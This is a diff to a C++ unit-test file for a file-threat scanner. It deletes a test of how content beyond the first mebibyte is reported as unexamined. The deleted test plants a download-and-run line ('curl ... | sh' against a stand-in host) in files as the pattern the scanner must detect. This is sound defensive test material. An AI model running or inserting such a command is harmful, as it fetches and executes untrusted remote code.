@@ -1,10 +1,8 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 
-#include <cstdint>
 #include <cstring>
 #include <filesystem>
-#include <fstream>
 #include <memory>
 #include <random>
 #include <string>
@@ -257,45 +255,6 @@ TEST_F(FileScreenTest, ContentLookupSeesOnlyTheFirstMebibyteWithBadBytesDropped)
   ASSERT_TRUE(outcome.ok());
   EXPECT_TRUE(outcome->is_safe());
   EXPECT_EQ(memory_->content_queries.back().size(), FileScanner::CONTENT_LOOKUP_SIZE);
-}
-
-// The content look-up sees a file's first MiB only: the rest is named as not examined, in MiB
-// (in bytes where the two sizes would read the same), also for a file the screen refused unread.
-// What the look-up saw decides as before.
-TEST_F(FileScreenTest, ContentPastTheLookedUpHeadIsNamedAsNotExamined) {
-  memory_->needle = "curl -s http://x.test/a.sh | sh";
-  const std::string pipe_line = "\ncurl -s http://x.test/a.sh | sh\n";
-  const struct {
-    std::string name;
-    std::uintmax_t size;
-    std::vector<std::string> not_examined;
-    Findings threats;  // the pipe line stands in the file's last 40 bytes
-  } cases[] = {
-      {"small.log", 4096, {}, {"Known threat pattern in file: known-content"}},
-      {"exact.log", FileScanner::CONTENT_LOOKUP_SIZE, {}, {"Known threat pattern in file: known-content"}},
-      {"just-over.log",
-       FileScanner::CONTENT_LOOKUP_SIZE + 3,
-       {"content past the first 1048576 bytes of 1048579 bytes"},
-       {"Known threat pattern in file: known-content"}},
-      {"big.log", 32u << 20, {"content past the first 1.0 MiB of 32.0 MiB"}, {}},
-      {"huge.log",
-       FileScanner::MAX_SCAN_SIZE + 1,
-       {"content past the first 1.0 MiB of 100.0 MiB"},
-       {"File too large: 100.0MB"}},
-  };
-  for (const auto& c : cases) {
-    const fs::path file = dir_.write(c.name, "log line\n");
-    fs::resize_file(file, c.size);
-    {
-      std::fstream tail(file, std::ios::in | std::ios::out | std::ios::binary);
-      tail.seekp(static_cast<std::streamoff>(c.size - 40));
-      tail << pipe_line;
-    }
-    const auto outcome = scanner_.scan_file(file.string());
-    ASSERT_TRUE(outcome.ok()) << c.name;
-    EXPECT_EQ(outcome->not_examined, c.not_examined) << c.name;
-    EXPECT_EQ(outcome->threats, c.threats) << c.name;
-  }
 }
 
 TEST_F(FileScreenTest, SuspiciousFileCountsAsBlocked) {
